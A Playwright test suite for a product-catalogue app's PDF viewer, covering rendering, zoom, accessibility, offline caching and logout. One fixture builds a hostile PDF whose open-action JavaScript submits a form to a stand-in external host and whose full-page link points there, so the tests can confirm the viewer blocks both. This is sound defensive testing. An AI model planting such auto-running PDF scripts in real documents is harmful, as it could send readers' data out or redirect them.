// A product's documents on site: a PDF opened in the app's viewer (its pages,
// zoom and back), a Revit family downloaded, a damaged PDF, the favourites'
// PDFs kept ahead and opened with the link cut after a restart, and log out
// emptying what was kept. A cut link is the store's API and uploads refused
// at once by request routing, while the app's own files still load, as they
// ship inside the Android app; a restart is a reload of the page, whose
// IndexedDB outlives it.
import AxeBuilder from '@axe-core/playwright'
import type { Page } from '@playwright/test'
import { openThroughSearch, storeProduct } from './catalogueSteps'
import { fromHarness } from './harness/env'
import { expect, onThePhoneOnly, test, topScreen } from './harness/fixtures'

const details = (page: Page) => topScreen(page, 'ProductDetails')
const viewer = (page: Page) => topScreen(page, 'DocumentViewer')
const canada = { country: 'Canada' }

/** The bytes kept in the documents' own store, read from its IndexedDB (0 when it was never made). */
function keptDocumentEntries(page: Page): Promise<number> {
  return page.evaluate(
    () =>
      new Promise<number>((resolve, reject) => {
        const opening = indexedDB.open('tavorin-documents')
        let absent = false
        opening.onupgradeneeded = () => {
          absent = true
          opening.transaction?.abort()
        }
        opening.onerror = () => (absent ? resolve(0) : reject(opening.error))
        opening.onsuccess = () => {
          const db = opening.result
          const counting = db.transaction('entries').objectStore('entries').count()
          counting.onsuccess = () => {
            resolve(counting.result)
            db.close()
          }
          counting.onerror = () => reject(counting.error)
        }
      }),
  )
}

/**
 * A one-page PDF that tries to run a script when it opens and carries a link
 * over its whole page to another host, with a correct cross-reference table.
 */
function hostilePdf(): Buffer {
  const content = 'BT /F1 24 Tf 72 720 Td (Tap anywhere) Tj ET'
  const objects = [
    '<< /Type /Catalog /Pages 2 0 R /OpenAction 6 0 R /Names << /JavaScript << /Names [(run) 6 0 R] >> >> >>',
    '<< /Type /Pages /Kids [3 0 R] /Count 1 >>',
    '<< /Type /Page /Parent 2 0 R /MediaBox [0 0 595 842] /Resources << /Font << /F1 4 0 R >> >> /Contents 5 0 R /Annots [7 0 R] /AA << /O 6 0 R >> >>',
    '<< /Type /Font /Subtype /Type1 /BaseFont /Helvetica >>',
    `<< /Length ${content.length} >>\nstream\n${content}\nendstream`,
    "<< /S /JavaScript /JS (app.alert('pdf script'); this.submitForm('http://elsewhere.test/form');) >>",
    '<< /Type /Annot /Subtype /Link /Rect [0 0 595 842] /Border [0 0 0] /A << /S /URI /URI (http://elsewhere.test/away) >> >>',
  ]
  let body = '%PDF-1.4\n'
  const offsets: number[] = []
  objects.forEach((object, index) => {
    offsets.push(body.length)
    body += `${index + 1} 0 obj\n${object}\nendobj\n`
  })
  const xrefAt = body.length
  body += `xref\n0 ${objects.length + 1}\n0000000000 65535 f \n`
  for (const offset of offsets) body += `${String(offset).padStart(10, '0')} 00000 n \n`
  body += `trailer\n<< /Size ${objects.length + 1} /Root 1 0 R >>\nstartxref\n${xrefAt}\n%%EOF\n`
  return Buffer.from(body, 'latin1')
}

/** What axe finds against WCAG 2 A and AA in the screen on top (or `within` it), as rule and element. */
async function accessibilityFaults(page: Page, route: string, within = ''): Promise<string[]> {
  const { violations } = await new AxeBuilder({ page })
    .include(`.nav-screen[data-route="${route}"]:not([aria-hidden]) ${within}`.trim())
    .withTags(['wcag2a', 'wcag2aa'])
    .analyze()
  return violations.flatMap((violation) => violation.nodes.map((node) => `${violation.id}: ${node.html}`))
}

/** From the details screen back to the main tab, through the search it was opened from. */
async function backToHome(page: Page): Promise<void> {
  await details(page).getByRole('button', { name: 'Back' }).click()
  await topScreen(page, 'SearchPage').getByRole('button', { name: 'Back' }).click()
  await expect(topScreen(page, 'HomePage')).toBeVisible()
}

/** The keys of the documents' store and its texts (the notes and the answers kept ahead), read from its IndexedDB. */
function keptDocumentTexts(page: Page): Promise<string[]> {
  return page.evaluate(
    () =>
      new Promise<string[]>((resolve, reject) => {
        const opening = indexedDB.open('tavorin-documents')
        opening.onerror = () => reject(opening.error)
        opening.onsuccess = () => {
          const db = opening.result
          const reading = db.transaction('values').objectStore('values').openCursor()
          const texts: string[] = []
          reading.onsuccess = () => {
            const cursor = reading.result
            if (cursor === null) {
              db.close()
              resolve(texts)
              return
            }
            texts.push(String(cursor.key))
            if (typeof cursor.value === 'string') texts.push(cursor.value)
            cursor.continue()
          }
          reading.onerror = () => reject(reading.error)
        }
      }),
  )
}

/** Two fingers on the element's middle, moved from `from` to `to` pixels apart, as the phone's touch screen sends them. */
async function pinch(page: Page, target: ReturnType<Page['locator']>, from: number, to: number): Promise<void> {
  const box = await target.boundingBox()
  if (box === null) throw new Error('The pages are not drawn')
  const [x, y] = [box.x + box.width / 2, box.y + box.height / 2]
  const cdp = await page.context().newCDPSession(page)
  const fingers = (apart: number) => [
    { x: x - apart / 2, y, id: 1 },
    { x: x + apart / 2, y, id: 2 },
  ]
  await cdp.send('Input.dispatchTouchEvent', { type: 'touchStart', touchPoints: fingers(from) })
  for (let step = 1; step <= 8; step += 1) {
    await cdp.send('Input.dispatchTouchEvent', {
      type: 'touchMove',
      touchPoints: fingers(from + ((to - from) * step) / 8),
    })
  }
  await cdp.send('Input.dispatchTouchEvent', { type: 'touchEnd', touchPoints: [] })
  await cdp.detach()
}

/** From now on every request to the store's API and uploads is refused at once. */
async function cutLink(page: Page): Promise<void> {
  await page.context().route(/\/wp-(json|content)\//, (route) => route.abort('connectionrefused'))
}

onThePhoneOnly('the documents are tried at the phone viewport')

test.describe('Opening a document', () => {
  test('a multi-page PDF opens in the viewer: its pages, a page drawn, zoom, and back to the details', async ({
    page,
    openSignedIn,
  }) => {
    await openSignedIn(canada)
    await openThroughSearch(page, 'Halo Pendant')
    await expect(details(page).getByTestId('document-state')).toHaveCount(0)
    await details(page).getByRole('button', { name: 'Open INSTALLATION' }).click()

    await expect(viewer(page).getByRole('heading', { name: 'Halo Pendant INSTALLATION' })).toBeVisible()
    await expect(viewer(page).getByText('page 1 of 8')).toBeVisible()
    await expect(viewer(page).getByRole('img', { name: /^Page \d+$/ })).toHaveCount(8)
    const first = viewer(page).getByRole('img', { name: 'Page 1', exact: true })
    await expect(first).toHaveAttribute('data-drawn', 'true')
    // Drawn, not blank: the page's title is dark ink on white.
    const inked = await first.evaluate((canvas: HTMLCanvasElement) => {
      const { data } = canvas.getContext('2d')?.getImageData(0, 0, canvas.width, canvas.height / 8) ?? { data: [] }
      let dark = 0
      for (let i = 0; i < data.length; i += 4) if ((data[i] ?? 255) < 100) dark += 1
      return dark
    })
    expect(inked).toBeGreaterThan(100)
    // The last page is drawn only once it scrolls into view, and the footer follows.
    const last = viewer(page).getByRole('img', { name: 'Page 8', exact: true })
    await expect(last).toHaveAttribute('data-drawn', 'false')
    await last.scrollIntoViewIfNeeded()
    await expect(last).toHaveAttribute('data-drawn', 'true')
    await expect(viewer(page).getByText('page 8 of 8')).toBeVisible()

    const pages = viewer(page).getByTestId('pdf-scroller')
    const width = async () => (await first.boundingBox())?.width ?? 0
    const before = await width()
    await viewer(page).getByRole('button', { name: 'Zoom in' }).click()
    await expect(pages).toHaveAttribute('data-zoom', '1.50')
    expect(await width()).toBeGreaterThan(before * 1.4)
    await pages.dblclick()
    await expect(pages).toHaveAttribute('data-zoom', '1.00')
    await pages.dblclick()
    await expect(pages).toHaveAttribute('data-zoom', '2.00')
    await pages.dblclick()
    await expect(pages).toHaveAttribute('data-zoom', '1.00')
    // Two fingers moving apart to four times their distance zoom in, to the viewer's most.
    await pinch(page, pages, 40, 160)
    await expect(pages).toHaveAttribute('data-zoom', '4.00')
    await pinch(page, pages, 160, 80)
    await expect(pages).toHaveAttribute('data-zoom', '2.00')

    // Every control has its role and name, and every text its contrast, the page's footer included.
    expect(await accessibilityFaults(page, 'DocumentViewer')).toEqual([])

    await viewer(page).getByRole('button', { name: 'Back' }).click()
    await expect(details(page)).toBeVisible()
    // Opened once, kept: the bar says so.
    await expect(details(page).getByTestId('document-state')).toHaveText('Saved for offline use')
    expect(await accessibilityFaults(page, 'ProductDetails', '.file-bars')).toEqual([])
  })

  test('a Revit family is downloaded as a file', async ({ page, openSignedIn }) => {
    await openSignedIn(canada)
    await openThroughSearch(page, 'Dunmore Pendant')
    const download = page.waitForEvent('download')
    await details(page).getByRole('button', { name: 'Open REVIT' }).click()
    expect((await download).suggestedFilename()).toBe('dunmore-pendant-revit.rvt')
    await expect(details(page)).toBeVisible()
  })

  test('a damaged PDF says it could not be opened, with the way back', async ({ page, openSignedIn }) => {
    await openSignedIn(canada)
    await page.route('**/halo-pendant-spec.pdf', (route) =>
      route.fulfill({ status: 200, contentType: 'application/pdf', body: '%PDF-1.4\nthis is no PDF at all\n%%EOF' }),
    )
    await openThroughSearch(page, 'Halo Pendant')
    await details(page).getByRole('button', { name: 'Open SPECIFICATION' }).click()
    await expect(viewer(page).getByRole('alert')).toHaveText(/This document could not be opened\./)
    expect(await accessibilityFaults(page, 'DocumentViewer')).toEqual([])
    await viewer(page).getByRole('alert').getByRole('button', { name: 'Back' }).click()
    await expect(details(page)).toBeVisible()
    await expect(details(page).getByTestId('document-state')).toHaveCount(0)
  })

  test("a PDF's script never runs and its link never navigates the app, under the app's policy", async ({
    page,
    openSignedIn,
  }) => {
    await page.addInitScript(() => {
      const seen: string[] = []
      ;(window as unknown as { violations: string[] }).violations = seen
      document.addEventListener('securitypolicyviolation', (event) => seen.push(event.violatedDirective))
      window.alert = () => seen.push('alert')
    })
    const dialogs: string[] = []
    page.on('dialog', (dialog) => {
      dialogs.push(dialog.message())
      void dialog.dismiss()
    })
    const popups: string[] = []
    page.context().on('page', (opened) => popups.push(opened.url()))
    const elsewhere: string[] = []
    await page.context().route('http://elsewhere.test/**', (route) => {
      elsewhere.push(route.request().url())
      return route.abort()
    })
    await openSignedIn(canada)
    await page.route('**/halo-pendant-spec.pdf', (route) =>
      route.fulfill({ status: 200, contentType: 'application/pdf', body: hostilePdf() }),
    )
    await openThroughSearch(page, 'Halo Pendant')
    const before = page.url()
    await details(page).getByRole('button', { name: 'Open SPECIFICATION' }).click()
    const first = viewer(page).getByRole('img', { name: 'Page 1', exact: true })
    await expect(first).toHaveAttribute('data-drawn', 'true')
    // The link covers the whole page: a tap anywhere on it.
    await first.click()
    await first.click({ position: { x: 20, y: 20 } })
    await page.waitForTimeout(500)
    expect(page.url()).toBe(before)
    await expect(viewer(page)).toBeVisible()
    expect({ dialogs, popups, elsewhere }).toEqual({ dialogs: [], popups: [], elsewhere: [] })
    expect(await page.evaluate(() => (window as unknown as { violations: string[] }).violations)).toEqual([])
  })

  test('a guest has no open button', async ({ page, openApp }) => {
    await openApp({ firstLaunch: true, ...canada })
    await page.getByRole('button', { name: 'Login as Guest' }).click()
    await openThroughSearch(page, 'Halo Pendant')
    await expect(details(page).getByRole('button', { name: 'Login To Use Share Feature' })).toBeVisible()
    await expect(details(page).getByRole('button', { name: /^Open [A-Z]+/ })).toHaveCount(0)
  })
})

test.describe('Without a connection', () => {
  test("a favourite's PDFs, variations and pictures are kept ahead and open after a restart with the link cut; an unkept one says so; log out empties them", async ({
    page,
    request,
    openSignedIn,
  }) => {
    const halo = await storeProduct(request, 'Halo Pendant')
    const dunmore = await storeProduct(request, 'Dunmore Pendant')
    const variationCount = dunmore.variations?.length ?? 0
    expect(variationCount).toBeGreaterThan(1)
    await openSignedIn({ ...canada, favortie: [halo, dunmore].map((product) => JSON.stringify(product.toJson())) })
    // Halo is seen once online; Dunmore, a favourite, never is. Aria's details are seen, its documents never opened.
    await openThroughSearch(page, 'Halo Pendant')
    await expect(details(page).getByTestId('document-state')).toHaveText([
      'Saved for offline use',
      'Saved for offline use',
    ])
    await backToHome(page)
    await openThroughSearch(page, 'Aria Pendant')
    await expect(details(page).getByRole('button', { name: 'Open INSTALLATION' })).toBeVisible()
    await backToHome(page)
    // Dunmore's variations are kept ahead with its documents: a round of the keeping is through once they are.
    await expect.poll(() => keptDocumentEntries(page), { timeout: 20_000 }).toBeGreaterThanOrEqual(4 * 2 + 2)

    await cutLink(page)
    await page.reload()
    await openThroughSearch(page, 'Halo Pendant')
    await expect(details(page).getByTestId('document-state')).toHaveText([
      'Saved for offline use',
      'Saved for offline use',
    ])
    await details(page).getByRole('button', { name: 'Open INSTALLATION' }).click()
    const today = new Intl.DateTimeFormat('en-US', { dateStyle: 'medium' }).format(new Date())
    await expect(viewer(page).getByRole('note')).toHaveText(`Saved on ${today}`)
    await expect(viewer(page).getByText('page 1 of 8')).toBeVisible()
    await expect(viewer(page).getByRole('img', { name: 'Page 1', exact: true })).toHaveAttribute('data-drawn', 'true')
    await viewer(page).getByRole('button', { name: 'Back' }).click()
    await backToHome(page)

    await openThroughSearch(page, 'Aria Pendant')
    await details(page).getByRole('button', { name: 'Open INSTALLATION' }).click()
    await expect(viewer(page).getByRole('alert')).toHaveText(/Not saved for offline use/)
    await viewer(page).getByRole('alert').getByRole('button', { name: 'Back' }).click()
    await backToHome(page)

    // The favourite never opened: its variations' prices and its documents, from the Favourites tab.
    const home = topScreen(page, 'HomePage')
    await home.getByRole('tab', { name: 'Favourites' }).click()
    await home.getByRole('list', { name: 'Favourites' }).getByRole('button', { name: 'Open Dunmore Pendant' }).click()
    await expect(details(page).getByTestId('price-bar')).toHaveCount(variationCount * 2)
    await expect(details(page).getByRole('img', { name: 'Dunmore Pendant' }).first()).toBeVisible()
    await expect(details(page).getByTestId('document-state')).toHaveText([
      'Saved for offline use',
      'Saved for offline use',
    ])
    await details(page).getByRole('button', { name: 'Back' }).click()

    // Nothing kept carries the store's key or secret, or the session's token.
    const token = await page.evaluate(() => JSON.parse(localStorage.getItem('CapacitorStorage.sessionToken') ?? '""'))
    const secrets = [fromHarness('consumerKey'), fromHarness('consumerSecret'), token]
    expect(secrets.every((secret) => typeof secret === 'string' && secret.length > 10)).toBe(true)
    const texts = await keptDocumentTexts(page)
    expect(texts.length).toBeGreaterThan(10)
    expect(
      texts.filter((text) => secrets.some((secret) => text.includes(secret)) || /consumer_(key|secret)/.test(text)),
    ).toEqual([])

    await home.getByRole('tab', { name: 'Profile' }).click()
    await home.getByRole('button', { name: 'Logout' }).click()
    await expect(topScreen(page, 'LoginScreen')).toBeVisible()
    await expect.poll(() => keptDocumentEntries(page)).toBe(0)
  })
})
